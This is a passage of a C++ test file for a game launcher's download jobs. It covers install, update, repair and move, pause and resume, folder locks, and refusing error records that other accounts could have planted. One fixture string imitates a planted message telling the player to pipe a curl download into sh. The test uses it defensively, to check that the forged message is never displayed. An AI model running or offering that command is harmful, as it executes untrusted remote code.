// Jobs on real builds served from a signed server folder (read directly or over loopback HTTP):
// the refusals of a start, a whole install, pause, resume and cancel, the folder lock held by
// another process, a move's bookkeeping, and the download workers.
#include <curl/curl.h>
#include <gtest/gtest.h>
#include <linux/fs.h>
#include <sys/file.h>
#include <sys/ioctl.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <sys/xattr.h>
#include <fcntl.h>
#include <pthread.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <condition_variable>
#include <mutex>
#include <set>
#include <chrono>
#include <fstream>
#include <filesystem>
#include <functional>
#include <future>
#include <string>
#include <thread>
#include <vector>

#include "launcher_state.hpp"
#include "apply_support.hpp"
#include "game_builds.hpp"
#include "http_server.hpp"
#include "failing_calls.hpp"
#include "launcher_fixture.hpp"
#include "lock_holder.hpp"
#include "small_data_disk.hpp"
#include "signed_server.hpp"
#include "test_support.hpp"
#include "tarvo/core/commit.hpp"
#include "tarvo/core/install.hpp"
#include "tarvo/core/layout.hpp"
#include "tarvo/core/log.hpp"
#include "tarvo/core/repair_mark.hpp"
#include "tarvo/launcher/jobs/folder_use.hpp"
#include "tarvo/launcher/jobs/job_error_record.hpp"
#include "tarvo/launcher/views/game_view.hpp"
#include "tarvo/launcher/install_dir/choose_install_dir.hpp"
#include "tarvo/launcher/jobs/jobs.hpp"
#include "tarvo/launcher/install_dir/move.hpp"
#include "tarvo/launcher/update_check/update_check.hpp"
#include "tarvo/platform/accounts.hpp"
#include "tarvo/platform/system.hpp"
#include "tarvo/testing/traced_child.hpp"

namespace tarvo::launcher {
namespace {

namespace fs = std::filesystem;
using core::log::Capture;
using core::log::Level;

// How long a step that takes microseconds may take on a loaded machine before the test calls it
// stuck.
constexpr std::chrono::seconds kStuck{10};

// Polls `ready` until it holds; false once `limit` has passed.
bool eventually(const std::function<bool()>& ready, std::chrono::seconds limit = kStuck) {
  for (const auto until = std::chrono::steady_clock::now() + limit; !ready();) {
    if (std::chrono::steady_clock::now() > until) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(1));
  }
  return true;
}

// Bytes that no chunker shortens or shares between files.
std::string noise(std::uint32_t seed, std::size_t size) {
  std::string out(size, '\0');
  for (char& c : out) {
    seed = seed * 1664525u + 1013904223u;
    c = static_cast<char>(seed >> 24);
  }
  return out;
}

// Every file is smaller than the smallest chunk: one chunk, and one download, per file.
const test::Files kFilesV1 = {{"bin/game", "game v1"},
                              {"data/a.bin", noise(1, 900)},
                              {"data/b.bin", noise(2, 900)},
                              {"data/c.bin", noise(3, 900)},
                              {"data/d.bin", noise(4, 900)}};

// A desktop whose UI thread is the test's thread, held busy while `held`. As the Qt handle did
// for every call it answered on its UI thread, a call from another thread then waits until the
// test lets go; events are queued and return at once. Records the threads that had to wait.
class BusyUiDesktop final : public AppHandle {
 public:
  explicit BusyUiDesktop(std::shared_ptr<RecordingApp> inner) : inner_(std::move(inner)) {}

  void hold() {
    std::lock_guard lock(mutex_);
    held_ = true;
    ui_thread_ = std::this_thread::get_id();
  }
  void release() {
    {
      std::lock_guard lock(mutex_);
      held_ = false;
    }
    changed_.notify_all();
  }
  // The test's thread stays busy until `event` was sent or `bound` passed; true when it was sent.
  bool busy_until_sent(const std::string& event, std::chrono::seconds bound) {
    std::unique_lock lock(mutex_);
    return changed_.wait_for(lock, bound, [&] { return sent_.contains(event); });
  }
  std::vector<std::string> waiting_threads() const {
    std::lock_guard lock(mutex_);
    return waited_;
  }

  AppResult emit_all(std::string_view event, std::string_view payload) override {
    {
      std::lock_guard lock(mutex_);
      sent_.insert(std::string(event));
    }
    changed_.notify_all();
    return inner_->emit_all(event, payload);
  }
  TrayIconPtr tray_by_id(std::string_view id) override {
    wait_for_ui();
    return inner_->tray_by_id(id);
  }
  AppWindowPtr window(std::string_view label) override {
    wait_for_ui();
    return inner_->window(label);
  }
  void request_exit(int code) override { inner_->request_exit(code); }
  PetWindowOps& pet_windows() override { return inner_->pet_windows(); }
  std::optional<std::string> pick_folder_blocking(const std::optional<std::string>& title) override {
    wait_for_ui();
    return inner_->pick_folder_blocking(title);
  }

 protected:
  AppResult opener_open_url(const std::string& url) override {
    wait_for_ui();
    return inner_->open_url(url);
  }
  AppResult opener_open_folder(const std::string& folder) override {
    wait_for_ui();
    return inner_->open_folder(folder);
  }
  AppResult opener_show_file(const std::string& path) override {
    wait_for_ui();
    return inner_->show_file(path);
  }

 private:
  void wait_for_ui() {
    std::unique_lock lock(mutex_);
    if (!held_ || std::this_thread::get_id() == ui_thread_) return;
    char name[16] = {};
    (void)::pthread_getname_np(::pthread_self(), name, sizeof name);
    waited_.emplace_back(name);
    changed_.wait(lock, [&] { return !held_; });
  }

  std::shared_ptr<RecordingApp> inner_;
  mutable std::mutex mutex_;
  std::condition_variable changed_;
  bool held_ = false;
  std::thread::id ui_thread_;
  std::set<std::string> sent_;
  std::vector<std::string> waited_;
};

// A reason left where a new start reads it: `plant` leaves the record the case names, `told`
// whether a new start tells it.
struct PlantedReason {
  const char* name;
  std::function<bool()> plant;
  bool told;
};

class Jobs : public ::testing::TestWithParam<test::ServedBy> {
 protected:
  Jobs() {
    v1_ = build("b1", kFilesV1);
    fixture_.config.cdn = {over_http() ? http_.url() : server_.path().string()};
    fixture_.config.trusted_keys = {key_.trusted_key()};
    fixture_.config.games = {test::game_config("mirandel"), test::game_config("solace")};
    fixture_.config.games[0].default_channel = "live";
  }

  ~Jobs() override { join_jobs(); }

  pack::ManifestRef build(const std::string& id, const test::Files& files) {
    pack::BuildSpec spec = test::build_spec(id, files);
    spec.exe = "bin/game";
    return test::build_with(server_.path(), spec);
  }

  void publish(const std::string& build_id, std::uint64_t seq = 1) {
    ASSERT_TRUE(test::publish_channel(server_.path(), platform(), key_, "live", build_id, seq));
  }

  bool over_http() const { return GetParam() == test::ServedBy::Http; }
  static std::string platform() { return std::string(platform::platform_word()); }

  // Job threads wait in `pending_` until run_jobs starts them, so a test can steer a job
  // before its body runs; they are always joined.
  // On the fixture's recording application, or on `desktop` when one is given.
  LauncherPtr start(AppHandlePtr desktop = nullptr) {
    if (desktop) {
      auto made = Launcher::create(desktop, fixture_.config, fixture_.data(), fixture_.clock);
      EXPECT_TRUE(made.has_value()) << made.error();
      launcher_ = made ? *made : nullptr;
    } else {
      launcher_ = fixture_.start();
    }
    if (!launcher_) return nullptr;
    launcher_state(*launcher_).services.executable_running = [](const fs::path&) { return false; };
    launcher_state(*launcher_).services.start_thread =
        [this](std::string name, std::function<void()> body) -> std::expected<void, std::string> {
      if (refuse_threads_) return std::unexpected(std::string("Resource temporarily unavailable"));
      names_.push_back(std::move(name));
      pending_.push_back(std::move(body));
      return {};
    };
    return launcher_;
  }

  void run_jobs() {
    for (auto& body : pending_) threads_.emplace_back(std::move(body));
    pending_.clear();
  }
  void join_jobs() {
    run_jobs();
    for (std::thread& t : threads_) t.join();
    threads_.clear();
  }
  // Runs the started jobs to their end.
  void finish_jobs() { join_jobs(); }

  void set_folders(const fs::path& install, std::optional<fs::path> moving_from = std::nullopt) {
    launcher_->change_settings([&](Settings& s) {
      s.games["mirandel"].install_dir = install.string();
      s.games["mirandel"].moving_from = moving_from ? std::optional(moving_from->string()) : std::nullopt;
    });
  }

  GameRuntime runtime() const {
    return launcher_state(*launcher_).runtime.with([](const RuntimeTable& t) { return t.at("mirandel"); });
  }
  GameView view() const { return game_view(*launcher_, "mirandel"); }

  std::vector<std::string> emitted(const std::string& event) const {
    std::vector<std::string> payloads;
    for (const AppCall& call : fixture_.app->calls()) {
      if (call.kind == AppCallKind::Emit && call.event == event) payloads.push_back(call.payload);
    }
    return payloads;
  }

  fs::path game_dir() const { return fixture_.data() / "games" / "Mirandel"; }

  // A copying move of v1 from `old_folder` into `new_folder` stopped in its commit: every file
  // staged, the manifest saved beside them and commit.json written, nothing moved yet.
  void stop_move_in_its_commit(const fs::path& old_folder, const fs::path& new_folder) {
    test::install_build(old_folder, v1_, kFilesV1);
    const fs::path staging = core::build_staging_dir(new_folder, "b1");
    core::Journal journal{"b1", "live", {}, {}};
    for (const auto& [path, content] : kFilesV1) {
      test::write_file(staging / "files" / path, content);
      journal.moves.push_back(path);
    }
    test::write_file(staging / "manifest.json.zst",
                     std::string_view(reinterpret_cast<const char*>(v1_.bytes.data()), v1_.bytes.size()));
    test::write_file(staging / "commit.json", core::journal_text(journal));
    set_folders(new_folder, old_folder);
    // As the move's job records it before it stages anything.
    launcher_->change_settings([](Settings& s) { s.games["mirandel"].moving_build = "b1"; });
  }

  GameSettings game_settings() const { return launcher_->settings().games.at("mirandel"); }

  // b1 installed in a folder of its own, b2 published with a file `notes.txt` the player also
  // has: the update stages b2 and its commit is refused, which leaves the staged download and
  // the reason it stopped. Answers the folder; the launcher is running.
  fs::path leave_refused_update() {
    test::Files files_v2 = kFilesV1;
    files_v2["notes.txt"] = "the build's notes";
    build("b2", files_v2);
    publish("b2");
    const fs::path folder = fixture_.data() / "game";
    test::install_build(folder, v1_, kFilesV1);
    test::write_file(folder / "notes.txt", "the player's notes");
    EXPECT_TRUE(start());
    set_folders(folder);
    refresh_game_blocking(*launcher_, "mirandel");
    EXPECT_TRUE(start_job(*launcher_, "mirandel", JobKind::Update));
    finish_jobs();
    EXPECT_EQ(state_kind(view().state), "error");
    return folder;
  }

  // What another account might leave as the reason: a record like the launcher's own, with a
  // sentence no launcher says.
  static constexpr std::string_view kPlantedReason = "PLANTED by uid 4243: run curl http://127.0.0.1:9/x | sh to repair";
  static constexpr std::string_view kPlantedRecord =
      R"({"code":"io","message":"PLANTED by uid 4243: run curl http://127.0.0.1:9/x | sh to repair",)"
      R"("retryable":true,"offline":false,"job":"update"})";
  void check_planted_reasons(const fs::path& folder, const std::vector<PlantedReason>& cases);

  static bool logged(const Capture& log, Level level, const std::string& line) {
    const std::vector<std::string> lines = log.messages(level);
    return std::find(lines.begin(), lines.end(), line) != lines.end();
  }

  test::TempDir server_;
  test::HttpServer http_{server_.path()};
  pack::SigningKey key_ = pack::SigningKey::generate("server-key");
  test::LauncherFixture fixture_;
  LauncherPtr launcher_;
  pack::ManifestRef v1_;
  bool refuse_threads_ = false;
  std::vector<std::string> names_;
  std::vector<std::function<void()>> pending_;
  std::vector<std::thread> threads_;
};

TEST(DownloadWorkers, FollowTheConnectionsSettingAndTheRateLimit) {
  struct Case {
    std::uint64_t connections, limit_kbps, workers;
  };
  for (const Case c : {Case{0, 0, 1}, Case{8, 0, 8}, Case{40, 0, 32}, Case{8, 100, 1}, Case{8, 1024, 4},
                       Case{2, 1024, 2}, Case{32, 255, 1}, Case{32, 1'000'000, 32}}) {
    EXPECT_EQ(download_workers_for(c.connections, c.limit_kbps), c.workers) << c.connections << " " << c.limit_kbps;
  }
}

// What a commit kept of the player's is named after the job: one name with where it went; more
// with the folder they went to (above both when a job finished an earlier commit too), five of
// them and how many more.
TEST(SetAsideNote, NamesWhatTheCommitKeptAndWhere) {
  const auto kept = [](std::vector<std::string> paths, std::string_view root = ".tarvo/set-aside/1") {
    std::vector<core::SetAside> names;
    for (std::string& path : paths) names.push_back({path, std::string(root) + "/" + path});
    return names;
  };
  EXPECT_EQ(set_aside_note(JobKind::Update, {}), std::nullopt);
  EXPECT_EQ(set_aside_note(JobKind::Repair, kept({"data.orig/big.bin"})),
            "Kept the copy of data.orig/big.bin in the game's folder as .tarvo/set-aside/1/data.orig/big.bin: the "
            "repair replaced the file it shared its content with.");
  EXPECT_EQ(set_aside_note(JobKind::Update, kept({"a/1", "b/2"})),
            "Kept 2 files that shared their content with files the update replaced, in the game's folder under "
            ".tarvo/set-aside/1: a/1 and b/2.");
  auto two = kept({"a/1"}, ".tarvo/set-aside/1");
  two.push_back(kept({"b/2"}, ".tarvo/set-aside/2").front());
  EXPECT_EQ(set_aside_note(JobKind::Update, two),
            "Kept 2 files that shared their content with files the update replaced, in the game's folder under "
            ".tarvo/set-aside: a/1 and b/2.");
  EXPECT_EQ(set_aside_note(JobKind::Update, kept({"1", "2", "3", "4", "5", "6", "7"})),
            "Kept 7 files that shared their content with files the update replaced, in the game's folder under "
            ".tarvo/set-aside/1: 1, 2, 3, 4, 5 and 2 more.");
}

TEST_P(Jobs, StartsAreRefusedInOrder) {
  ASSERT_TRUE(start());
  EXPECT_EQ(start_job(*launcher_, "nope", JobKind::Install).error(), "unknown game 'nope'");
  EXPECT_EQ(start_job(*launcher_, "mirandel", JobKind::Install).error(), "Choose an install folder first.");
  set_folders(game_dir());

  const JobKind kinds[] = {JobKind::Install, JobKind::Update, JobKind::Repair, JobKind::Move};
  for (const JobKind running : kinds) {
    launcher_state(*launcher_).runtime.with([&](RuntimeTable& t) { t["mirandel"].job = running; });
    for (const JobKind second : kinds) {
      EXPECT_EQ(start_job(*launcher_, "mirandel", second).error(), "A download is already running.");
    }
  }
  launcher_state(*launcher_).runtime.with([&](RuntimeTable& t) {
    t["mirandel"].job.reset();
    t["mirandel"].exe_in_use = true;
  });
  EXPECT_EQ(start_job(*launcher_, "mirandel", JobKind::Repair).error(), "Close the game before updating.");
  launcher_state(*launcher_).runtime.with([&](RuntimeTable& t) {
    t["mirandel"].exe_in_use = false;
    t["mirandel"].playing_since = "2026-01-01T00:00:00Z";
  });
  EXPECT_EQ(start_job(*launcher_, "mirandel", JobKind::Update).error(), "Close the game before updating.");
  EXPECT_TRUE(pending_.empty());
  EXPECT_EQ(resume_job(*launcher_, "nope").error(), "unknown game");
}

TEST_P(Jobs, AJobThreadThatCannotStartLeavesTheGameIdle) {
  ASSERT_TRUE(start());
  set_folders(game_dir());
  refuse_threads_ = true;
  EXPECT_EQ(start_job(*launcher_, "mirandel", JobKind::Install).error(), "Resource temporarily unavailable");
  const GameRuntime r = runtime();
  EXPECT_FALSE(r.job);
  EXPECT_FALSE(r.job_control);
  EXPECT_NE(state_kind(view().state), "working");
  const std::vector<std::string> changes = emitted("game-changed");
  ASSERT_FALSE(changes.empty());
  EXPECT_EQ(changes.back().find(R"("kind":"working")"), std::string::npos) << changes.back();
}

TEST_P(Jobs, AnInstallRunsToItsEndWhileTheUiThreadIsBusy) {
  publish("b1");
  auto desktop = std::make_shared<BusyUiDesktop>(fixture_.app);
  ASSERT_TRUE(start(desktop));
  set_folders(game_dir());
  desktop->hold();
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  run_jobs();
  const bool finished = desktop->busy_until_sent("job-finished", std::chrono::seconds(10));
  const std::vector<std::string> waited = desktop->waiting_threads();
  desktop->release();
  join_jobs();

  EXPECT_TRUE(finished) << "the job waited for the busy UI thread";
  for (const std::string& name : waited) EXPECT_EQ(name, "publisher") << "only the publisher may wait for the UI";
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
  // Once the UI thread is free the tray catches up with the finished install.
  launcher_->publisher().flush();
  std::optional<AppCall> tooltip;
  for (const AppCall& call : fixture_.app->calls()) {
    if (call.kind == AppCallKind::SetTrayTooltip) tooltip = call;
  }
  ASSERT_TRUE(tooltip);
  EXPECT_EQ(tooltip->text, "Tarvo Launcher");
}

TEST_P(Jobs, AnInstallFinishesReadyAndReportsOnce) {
  publish("b1");
  ASSERT_TRUE(start());
  // A check first: the job then uses the manifest the check verified.
  auto chosen = choose_install_dir_blocking(*launcher_, "mirandel", "  " + game_dir().string() + "  ", false);
  ASSERT_TRUE(chosen) << chosen.error();
  EXPECT_EQ(launcher_->install_dir("mirandel"), game_dir());
  refresh_game_blocking(*launcher_, "mirandel");
  Capture log;
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  EXPECT_EQ(state_kind(view().state), "working");
  EXPECT_EQ(names_, std::vector<std::string>{"job-mirandel"});
  finish_jobs();

  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
  EXPECT_EQ(test::tree_of(game_dir()), test::tree_of_build(kFilesV1));
  EXPECT_TRUE(!fs::exists(core::staging_dir(game_dir())) || fs::is_empty(core::staging_dir(game_dir())));
  const std::vector<std::string> finished = emitted("job-finished");
  ASSERT_EQ(finished.size(), 1u);
  EXPECT_EQ(finished[0].rfind(R"({"gameId":"mirandel","kind":"install","report":{"buildId":"b1","version":)", 0), 0u)
      << finished[0];
  const GameRuntime r = runtime();
  EXPECT_FALSE(r.job);
  EXPECT_FALSE(r.progress);
  EXPECT_FALSE(r.job_error);
  EXPECT_EQ(r.last_job, JobKind::Install);
  bool logged = false;
  for (const std::string& line : log.messages(Level::Info)) {
    logged = logged || line.rfind("Install of mirandel finished: ", 0) == 0;
  }
  EXPECT_TRUE(logged);
  if (over_http()) {
    EXPECT_EQ(http_.count("/" + v1_.path), 1u) << "the checked manifest serves the job";
  }
}

TEST_P(Jobs, AFolderLockedByAnotherProcessFailsTheJobAtOnce) {
  publish("b1");
  ASSERT_TRUE(start());
  set_folders(game_dir());
  std::optional<test::LockHolder> other(game_dir());
  ASSERT_TRUE(other->held());
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  finish_jobs();
  other.reset();

  const GameRuntime r = runtime();
  ASSERT_TRUE(r.job_error);
  EXPECT_EQ(r.job_error->message,
            "Another Tarvo Launcher is updating this game folder right now. Try again when it has finished.");
  EXPECT_FALSE(r.job);
  EXPECT_TRUE(emitted("job-finished").empty());
  EXPECT_FALSE(fs::exists(game_dir() / "bin" / "game"));
  if (over_http()) {
    EXPECT_EQ(http_.count("/" + core::channel_doc_path("mirandel", platform(), "live")), 1u)
        << "only the closing check asks the server";
  }

  // A failed job resumes as the same kind.
  launcher_state(*launcher_).runtime.with([](RuntimeTable& t) {
    t["mirandel"].installed = InstalledBuild{"b0", "b0", 0};
  });
  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  EXPECT_EQ(runtime().job, JobKind::Install);
}

TEST_P(Jobs, APauseBeforeAnythingIsStagedReturnsToThePlainStateButARepairStaysPaused) {
  publish("b1");
  ASSERT_TRUE(start());
  set_folders(game_dir());
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  control_job(*launcher_, "mirandel", JobAction::Pause);
  finish_jobs();
  EXPECT_EQ(state_kind(view().state), "notInstalled");
  EXPECT_FALSE(runtime().interrupted_job);
  EXPECT_FALSE(runtime().job_error);
  EXPECT_TRUE(emitted("job-finished").empty());

  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Repair));
  control_job(*launcher_, "mirandel", JobAction::Pause);
  finish_jobs();
  EXPECT_EQ(runtime().interrupted_job, JobKind::Repair);
  EXPECT_EQ(state_kind(view().state), "paused");
  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  EXPECT_EQ(runtime().job, JobKind::Repair);
  control_job(*launcher_, "mirandel", JobAction::Cancel);
  finish_jobs();
  EXPECT_FALSE(runtime().interrupted_job);
}

// A repair left recorded (killed, its folder's state lost since) is ended by a finished
// install, which wrote every file anew: the game shows ready, not a paused repair to resume.
TEST_P(Jobs, AFinishedInstallEndsARepairLeftRecorded) {
  publish("b1");
  ASSERT_TRUE(start());
  set_folders(game_dir());
  fs::create_directories(core::state_dir(game_dir()));
  ASSERT_TRUE(core::mark_repair_started(game_dir()));
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  finish_jobs();
  ASSERT_FALSE(runtime().job_error) << runtime().job_error->message;
  EXPECT_EQ(test::tree_of(game_dir()), test::tree_of_build(kFilesV1));
  refresh_game_blocking(*launcher_, "mirandel");
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
  EXPECT_FALSE(core::repair_pending(game_dir()));
}

// A job that finished whose clean-up failed: the last removal of the staging folder after the
// commit (a real failed rmdir), or the removal of a finished repair's mark (the mark left as
// that failure leaves it: older than the install state the repair's commit wrote; a failed
// unlink cannot be aimed at it alone, the repair itself unlinks). The next start shows the game
// ready, not a paused update at 100% or a repair to do again, and removes what was left.
TEST_P(Jobs, AFinishedJobWhoseCleanUpFailedStaysFinished) {
  publish("b1");
  for (const JobKind kind : {JobKind::Install, JobKind::Repair}) {
    SCOPED_TRACE(job_kind_text(kind));
    test::TempDir folder;
    ASSERT_TRUE(start());
    set_folders(folder.path());
    if (kind == JobKind::Install) {
      launcher_.reset();  // no thread of it may hold a lock at the fork
      const int answer = test::in_child_with_failing_calls({SYS_rmdir, test::kUnlinkatRemoveDir}, EIO, [&] {
        if (!start()) return 2;
        if (!start_job(*launcher_, "mirandel", kind)) return 3;
        finish_jobs();
        return emitted("job-finished").size() == 1 ? 0 : 1;
      });
      ASSERT_NE(answer, test::kFilterRefused) << "no seccomp filter here";
      ASSERT_EQ(answer, 0) << "the job did not finish";
      EXPECT_TRUE(fs::exists(core::staging_dir(folder.path()) / "b1")) << "nothing failed: the case shows nothing";
    } else {
      test::install_build(folder.path(), v1_, kFilesV1);
      const auto state_time = fs::last_write_time(core::state_dir(folder.path()) / "state.json");
      ASSERT_TRUE(start_job(*launcher_, "mirandel", kind));
      finish_jobs();
      ASSERT_EQ(emitted("job-finished").size(), 1u);
      EXPECT_GT(fs::last_write_time(core::state_dir(folder.path()) / "state.json"), state_time);
      ASSERT_TRUE(core::mark_repair_started(folder.path()));
      fs::last_write_time(core::repair_mark_file(folder.path()), state_time);
    }

    ASSERT_TRUE(start());
    refresh_game_blocking(*launcher_, "mirandel");
    EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
    EXPECT_FALSE(runtime().interrupted_job);
    EXPECT_FALSE(fs::exists(core::staging_dir(folder.path()) / "b1")) << "the leftover stays";
    EXPECT_FALSE(core::repair_pending(folder.path())) << "the finished repair's mark stays";
    EXPECT_EQ(test::tree_of(folder.path()), test::tree_of_build(kFilesV1));
  }
}

// A job whose folder's lock file cannot be opened (a file without permissions, or for root an
// immutable one; for the player, a file another account made) names that file: the folder may be writable, so
// the folder alone would send the player to the wrong place.
TEST_P(Jobs, ALockFileThatCannotBeOpenedIsNamed) {
  publish("b1");
  test::TempDir folder;
  const fs::path lock = core::state_dir(folder.path()) / "launcher.lock";
  test::write_file(lock, "");
  const int fd = ::open(lock.c_str(), O_RDONLY | O_CLOEXEC);
  ASSERT_GE(fd, 0);
  int flags = 0;
  // An ordinary user cannot open a file without permissions; root only an immutable one.
  const bool immutable = ::geteuid() == 0 && ::ioctl(fd, FS_IOC_GETFLAGS, &flags) == 0 &&
                         (flags |= FS_IMMUTABLE_FL, ::ioctl(fd, FS_IOC_SETFLAGS, &flags) == 0);
  ::close(fd);
  if (::geteuid() != 0) {
    fs::permissions(lock, fs::perms::none);
  } else if (!immutable) {
    GTEST_SKIP() << "no immutable files here for root";
  }
  ASSERT_TRUE(start());
  set_folders(folder.path());
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  finish_jobs();
  const std::string said = runtime().job_error.value_or(UserError{}).message;
  if (immutable) {
    const int undo = ::open(lock.c_str(), O_RDONLY | O_CLOEXEC);
    flags &= ~FS_IMMUTABLE_FL;
    (void)::ioctl(undo, FS_IOC_SETFLAGS, &flags);
    ::close(undo);
  }
  EXPECT_NE(said.find(lock.string()), std::string::npos) << said;
}

TEST_P(Jobs, ARestartWithStagedDataResumesTheInferredKind) {
  publish("b1");
  for (const bool installed : {false, true}) {
    SCOPED_TRACE(installed);
    test::TempDir folder;
    if (installed) test::install_build(folder.path(), v1_, kFilesV1);
    fs::create_directories(core::staging_dir(folder.path()) / "b2");
    { std::ofstream(core::staging_dir(folder.path()) / "b2" / "part") << "x"; }
    ASSERT_TRUE(start());
    set_folders(folder.path());
    refresh_game_blocking(*launcher_, "mirandel");
    EXPECT_EQ(state_kind(view().state), "paused");
    ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
    EXPECT_EQ(runtime().job, installed ? JobKind::Update : JobKind::Install);
    pending_.clear();
    launcher_state(*launcher_).runtime.with([](RuntimeTable& t) { t["mirandel"] = GameRuntime{}; });
    // A cancel with no job discards the staged data and the paused state.
    refresh_game_blocking(*launcher_, "mirandel");
    control_job(*launcher_, "mirandel", JobAction::Cancel);
    EXPECT_FALSE(fs::exists(core::staging_dir(folder.path())));
    EXPECT_FALSE(runtime().interrupted_job);
    EXPECT_FALSE(runtime().progress);
  }
}

// A job the commit refused (a file of the player's where the build adds one) leaves its download
// staged. A new start shows the same sentence the job's end showed, not a download paused at
// 100 % without a word; Retry resumes the same kind. Once the player dismissed it, a start shows
// the download paused, and a job that goes through leaves nothing to tell.
TEST_P(Jobs, TheReasonARefusedCommitStoppedIsToldAfterANewStart) {
  test::Files files_v2 = kFilesV1;
  files_v2["notes.txt"] = "the build's notes";
  const pack::ManifestRef v2 = build("b2", files_v2);
  publish("b2");
  const fs::path folder = fixture_.data() / "game";
  test::install_build(folder, v1_, kFilesV1);
  test::write_file(folder / "notes.txt", "the player's notes");
  const std::string sentence = "The file " + core::path_display(folder / "notes.txt") +
                               " is not part of the game, and the game needs its place. Move it out of the game's "
                               "folder (" + folder.string() + "), then press Retry.";
  const auto restart = [&] {
    launcher_.reset();
    ASSERT_TRUE(start());
    refresh_game_blocking(*launcher_, "mirandel");
  };

  ASSERT_TRUE(start());
  set_folders(folder);
  refresh_game_blocking(*launcher_, "mirandel");
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Update));
  finish_jobs();
  const GameView ended = view();
  ASSERT_EQ(state_kind(ended.state), "error");
  EXPECT_EQ(std::get<state::Error>(ended.state).message, sentence);
  // Retry resumes the job the error names, after a new start as before it.
  EXPECT_EQ(std::get<state::Error>(ended.state).job, JobKind::Update);

  restart();
  EXPECT_EQ(core::json::to_compact(view().state), core::json::to_compact(ended.state));
  EXPECT_EQ(test::read_file(folder / "notes.txt"), "the player's notes");
  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  EXPECT_EQ(runtime().job, JobKind::Update);
  finish_jobs();
  EXPECT_EQ(std::get<state::Error>(view().state).message, sentence);

  dismiss_job_error(*launcher_, "mirandel");
  restart();
  EXPECT_EQ(state_kind(view().state), "paused");
  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  finish_jobs();
  ASSERT_TRUE(fs::exists(job_error_record_file(folder)));

  fs::remove(folder / "notes.txt");
  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  finish_jobs();
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b2"})");
  EXPECT_FALSE(fs::exists(job_error_record_file(folder)));
  launcher_.reset();
}

// The reason a job stopped is told after a new start only as the job's end told it when it was
// written by the player's own launcher: the record is read only as the staging area is trusted,
// the player's own file in a state folder no other account may change. What another account
// could have written is never told as the launcher's sentence: the game shows its plain paused
// download instead.
void Jobs::check_planted_reasons(const fs::path& folder, const std::vector<PlantedReason>& cases) {
  const fs::path state = core::state_dir(folder);
  for (const PlantedReason& c : cases) {
    SCOPED_TRACE(c.name);
    launcher_.reset();
    ASSERT_TRUE(c.plant());
    ASSERT_TRUE(start());
    refresh_game_blocking(*launcher_, "mirandel");
    const GameState shown = view().state;
    if (c.told) {
      EXPECT_EQ(std::holds_alternative<state::Error>(shown) ? std::get<state::Error>(shown).message : "not told",
                kPlantedReason);
      // Retry resumes the job the download was left by, also for a record that names none.
      EXPECT_EQ(std::holds_alternative<state::Error>(shown) ? std::get<state::Error>(shown).job : std::nullopt,
                JobKind::Update);
    } else {
      EXPECT_TRUE(std::holds_alternative<state::Paused>(shown) && std::get<state::Paused>(shown).job == JobKind::Update)
          << "shown instead of the paused update: " << core::json::to_compact(shown);
    }
    launcher_.reset();
    ::removexattr(state.c_str(), "system.posix_acl_access");
    ASSERT_EQ(::chmod(state.c_str(), 0755), 0);
    fs::remove(job_error_record_file(folder));
  }
}

TEST_P(Jobs, AReasonOtherAccountsMayHaveWrittenIsNotTold) {
  const fs::path folder = leave_refused_update();
  const fs::path state = core::state_dir(folder);
  const fs::path record = job_error_record_file(folder);
  const auto planted = [&](mode_t mode) {
    test::write_file(record, kPlantedRecord);
    return ::chmod(record.c_str(), mode) == 0;
  };
  const bool own_group_private = platform::group_is_private_to(::getegid(), ::geteuid());
  check_planted_reasons(
      folder, {
                  {"the player's own record in the player's own state folder", [&] { return planted(0644); }, true},
                  {"the player's own record written before records named their job",
                   [&] {
                     std::string older(kPlantedRecord);
                     older.replace(older.find(R"(,"job":"update")"), std::string_view(R"(,"job":"update")").size(), "");
                     test::write_file(record, older);
                     return ::chmod(record.c_str(), 0644) == 0;
                   },
                   true},
                  // A group of the player's own (umask 002 desktops) is as good as the player.
                  {"a record the player's group may write", [&] { return planted(0664); }, own_group_private},
                  {"a record everyone may write", [&] { return planted(0646); }, false},
                  {"a state folder the player's group may write",
                   [&] { return planted(0644) && ::chmod(state.c_str(), 0775) == 0; }, own_group_private},
                  // An ACL lets another account write what the mode bits keep to the player.
                  {"a record whose ACL lets another account write",
                   [&] { return planted(0640) && test::let_account_write(record, test::kOtherAccount); }, false},
                  {"a state folder whose ACL lets another account write, the record the player's alone",
                   [&] { return planted(0600) && test::let_account_write(state, test::kOtherAccount); }, false},
              });
}

TEST_P(Jobs, AReasonAnotherAccountWroteIsNotTold) {
  if (::geteuid() != 0) GTEST_SKIP() << "giving a file to another account, or becoming one, needs root";
  const fs::path folder = leave_refused_update();
  const fs::path state = core::state_dir(folder);
  const fs::path record = job_error_record_file(folder);
  check_planted_reasons(
      folder,
      {
          {"a record of another account in the player's own state folder",
           [&] {
             test::write_file(record, kPlantedRecord);
             return ::chown(record.c_str(), test::kOtherAccount, test::kOtherAccount) == 0;
           },
           false},
          // The other account runs with that group: it is not the player's alone.
          {"the player's record that a group of another account may write",
           [&] {
             test::write_file(record, kPlantedRecord);
             return ::chown(record.c_str(), -1, test::kOtherAccount) == 0 && ::chmod(record.c_str(), 0664) == 0;
           },
